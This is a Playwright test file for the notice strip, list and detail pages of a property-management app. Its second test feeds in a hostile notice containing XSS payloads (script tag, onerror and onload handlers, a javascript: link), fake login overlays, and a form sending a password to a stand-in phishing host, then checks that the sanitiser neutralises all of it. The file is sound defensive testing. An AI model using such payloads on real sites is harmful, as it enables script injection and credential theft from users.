import type { Locator } from '@playwright/test';
import { expect, standin, swipe, test, topRoute } from './fixtures';

const LIST = '/wy/api/v2.0/wechat/announcements/me';
const SURVEY_MARK = '/wy/api/v2.0/wechat/announcements/me/7004/markread';

// 云溪花园 (301), the region of 张伟's first customer record, newest first.
const TITLES = [
  '关于3月20日小区临时停水的通知',
  '关于开展2024年度消防安全隐患排查整治',
  '2024年度物业服务满意度调查',
  '电梯年度检验安排',
  '清明节假期物业服务安排',
  '春季绿化养护及病虫害防治公告',
];

test.use({ preferences: { protocolStatus: '1', phoneNo: '13800000001' } });

test('the home strip shows the region’s notices; a notice opens, reads inert, and comes back read', async ({
  app,
  consoleLines,
}) => {
  // The strip's first load exchanges the stored number for a gateway token, then asks for the notices.
  const strip = app.locator('.tab-pane[data-tab="0"] .home-notice');
  const marquee = strip.locator('.vertical-marquee');
  for (const title of TITLES) await expect(marquee).toContainText(title);
  await expect(marquee).toHaveAttribute('data-scrolling', 'true');
  // The titles rise through the strip.
  const text = marquee.locator('.vertical-marquee-text');
  const firstPosition = await text.evaluate((element) => getComputedStyle(element).transform);
  await expect
    .poll(() => text.evaluate((element) => getComputedStyle(element).transform))
    .not.toBe(firstPosition);
  // One whole line at a time: each line is as high as the strip's area, and stands whole in it.
  const sizes = await marquee.evaluate((area) => ({
    area: area.getBoundingClientRect().height,
    line: Number.parseFloat(getComputedStyle(area.firstElementChild as Element).lineHeight),
  }));
  expect(Math.abs(sizes.line - sizes.area)).toBeLessThan(0.5);
  const offset = () => text.evaluate((element) => new DOMMatrix(getComputedStyle(element).transform).m42);
  // Sooner or later a line stands whole in the area (an offset of whole lines, the text in sight).
  await expect
    .poll(
      async () => {
        const at = await offset();
        return at <= 0 && Math.abs(at % sizes.area) < 0.5;
      },
      { intervals: [100], timeout: 8000 },
    )
    .toBe(true);

  const paths = (await standin.requests('gateway')).map((request) => request.path);
  expect(paths.slice(0, 3)).toEqual([
    '/oauth/mini-program/app',
    '/iam/hzero/v1/users/self',
    '/wy/api/v2.0/app-oauth/callback',
  ]);
  const [stripLoad] = await standin.requests('gateway', LIST);
  expect(stripLoad.rawQuery).toBe('pageSize=999&page=1&regionId=301');

  await strip.click();
  const notices = topRoute(app);
  await expect(notices.getByRole('heading', { name: '通知公告' })).toBeVisible();
  const card = notices.locator('.notice-item', { hasText: '2024年度物业服务满意度调查' });
  await expect(card.getByText('未读')).toBeVisible();
  await expect(
    notices.locator('.notice-item', { hasText: '电梯年度检验安排' }).getByText('未读'),
  ).toHaveCount(0);
  // "消息" has nothing yet. Its label and a swipe both switch the tabs.
  await notices.getByText('消息', { exact: true }).click();
  await expect(notices.getByText('暂无消息')).toBeInViewport();
  await notices.getByText('公告', { exact: true }).click();
  await expect(card).toBeInViewport();
  const pane = await notices.locator('.swipe-tabs-pages').boundingBox();
  if (!pane) throw new Error('no tab views');
  await swipe(app, { x: pane.x + pane.width - 30, y: pane.y + 300 }, { x: pane.x + 30, y: pane.y + 300 });
  await expect(notices.getByText('暂无消息')).toBeInViewport();
  await expect(notices.locator('.adm-tabs-tab-active')).toHaveText('消息');
  await notices.getByText('公告', { exact: true }).click();
  await expect(card).toBeInViewport();

  await card.click();
  const detail = topRoute(app);
  await expect(detail.getByRole('heading', { name: '公告详情' })).toBeVisible();
  const body = detail.locator('.html-view');
  await expect(body).toContainText('感谢您的支持与配合！');
  // The editor's colour stays.
  await expect(body.getByText('领取纪念品')).toHaveCSS('color', 'rgb(230, 0, 18)');
  // A tap on the survey link goes nowhere.
  const address = app.url();
  await body.getByText('点击参与调查').click();
  await expect(detail.getByRole('heading', { name: '公告详情' })).toBeVisible();
  expect(app.url()).toBe(address);
  await expect.poll(async () => (await standin.requests('gateway', SURVEY_MARK)).length).toBe(1);

  await detail.getByRole('button', { name: '返回' }).click();
  await expect(topRoute(app).getByRole('heading', { name: '通知公告' })).toBeVisible();
  await expect(card).toBeVisible();
  await expect(card.getByText('未读')).toHaveCount(0);
  await expect.poll(async () => (await standin.requests('gateway', LIST)).length).toBe(3);
  expect(
    (await standin.requests('gateway')).filter((request) => request.path.endsWith('/markread')),
  ).toHaveLength(1);

  // The request log is on in this build (what it must not carry, the log scan of every journey sees to).
  expect(consoleLines.join('\n')).toContain(`请求地址：【get ${LIST}】`);
});

/** Whether what the screen shows at the middle of `target` is `target` itself (or a part of it). */
function uncovered(target: Locator): Promise<boolean> {
  return target.evaluate((element) => {
    const box = element.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && element.contains(hit);
  });
}

// As a compromised editor account could publish it: markup that would run, leave the app, or lay a fake
// message over the notice (a fixed full-screen box, the app's own mask, an open dialog, a drawing bigger
// than its frame, a line lifted over the title).
const HOSTILE = {
  id: 7901,
  regionId: 301,
  title: '关于核对业主联系方式的通知',
  content: [
    '<div style="position: fixed; inset: 0; background: #fff; z-index: 9999; font-size: 24px">系统升级，请重新登录</div>',
    '<div class="adm-mask">登录已失效</div>',
    '<dialog open>请输入登录密码</dialog>',
    '<p>尊敬的业主：为及时通知停水停电等事项，请于3月31日前到物业服务中心核对您的联系方式。</p>',
    '<script>window.__noticeXss = "script";</script>',
    '<img src="x-missing.png" onerror="window.__noticeXss = \'img\'" alt="登记表">',
    '<svg onload="window.__noticeXss = \'svg\'" overflow="visible" width="10" height="10">',
    '<rect x="-2000" y="-2000" width="5000" height="5000" fill="#fff"></rect></svg>',
    '<p><a href="javascript:window.__noticeXss = \'link\'">点击在线核对</a></p>',
    '<iframe src="https://survey.example.net/phish" width="300" height="200"></iframe>',
    '<form action="https://survey.example.net/collect" method="post">',
    '<input name="password" placeholder="请输入登录密码"><button type="submit">提交</button></form>',
    '<style>body { display: none; }</style>',
    '<p style="position: absolute; top: -120px; left: 0; width: 100%; color: #e60012; font-weight: bold; ',
    'text-align: center">感谢您的支持与配合！</p>',
  ].join(''),
};

test('a notice’s HTML neither runs nor covers the notice, and keeps its text styles', async ({ app }) => {
  const strip = app.locator('.tab-pane[data-tab="0"] .home-notice');
  await expect(strip).toContainText(TITLES[0]);
  await standin.publishNotice(HOSTILE);
  await strip.click();
  await topRoute(app).locator('.notice-item', { hasText: HOSTILE.title }).click();

  const detail = topRoute(app);
  await expect(detail.getByRole('heading', { name: '公告详情' })).toBeVisible();
  const body = detail.locator('.html-view');
  await expect(body).toContainText('感谢您的支持与配合！');
  await expect(
    body.locator('script, iframe, form, input, button, style, dialog, [onerror], [onload], [href], [class]'),
  ).toHaveCount(0);

  // What the notice says is what the screen shows: nothing of the body lies over it.
  const title = detail.getByRole('heading', { name: HOSTILE.title });
  const first = body.getByText('尊敬的业主');
  const last = body.getByText('感谢您的支持与配合！');
  for (const shown of [title, detail.getByText('2024-03-21T09:00:00'), first, last]) {
    // Polled, as the page slides in over the list first.
    await expect.poll(() => uncovered(shown)).toBe(true);
  }
  // The would-be overlay is a line of the body, in its place.
  const overlay = body.getByText('系统升级，请重新登录');
  await expect(overlay).toHaveCSS('position', 'static');
  const [bodyBox, overlayBox, titleBox] = await Promise.all([
    body.boundingBox(),
    overlay.boundingBox(),
    title.boundingBox(),
  ]);
  if (!bodyBox || !overlayBox || !titleBox) throw new Error('nothing laid out');
  expect(overlayBox.y).toBeGreaterThanOrEqual(bodyBox.y);
  expect(overlayBox.y + overlayBox.height).toBeLessThanOrEqual(bodyBox.y + bodyBox.height + 1);
  expect(overlayBox.height).toBeLessThan(100);
  // The lifted line stays below the title, with the looks its editor gave it.
  expect((await last.boundingBox())?.y).toBeGreaterThan(titleBox.y + titleBox.height);
  await expect(last).toHaveCSS('position', 'static');
  await expect(last).toHaveCSS('color', 'rgb(230, 0, 18)');
  await expect(last).toHaveCSS('font-weight', '700');
  await expect(last).toHaveCSS('text-align', 'center');

  // The link can be tapped, and goes nowhere; nothing of the markup ran.
  const address = app.url();
  await body.getByText('点击在线核对').click();
  expect(app.url()).toBe(address);
  expect(await app.evaluate(() => (window as { __noticeXss?: unknown }).__noticeXss)).toBeUndefined();
  await expect
    .poll(async () => (await standin.requests('gateway', `${LIST}/${HOSTILE.id}/markread`)).length)
    .toBe(1);

  // The bar's back arrow is not covered either.
  const back = detail.getByRole('button', { name: '返回' });
  await expect.poll(() => uncovered(back)).toBe(true);
  await back.click();
  await expect(topRoute(app).getByRole('heading', { name: '通知公告' })).toBeVisible();
});
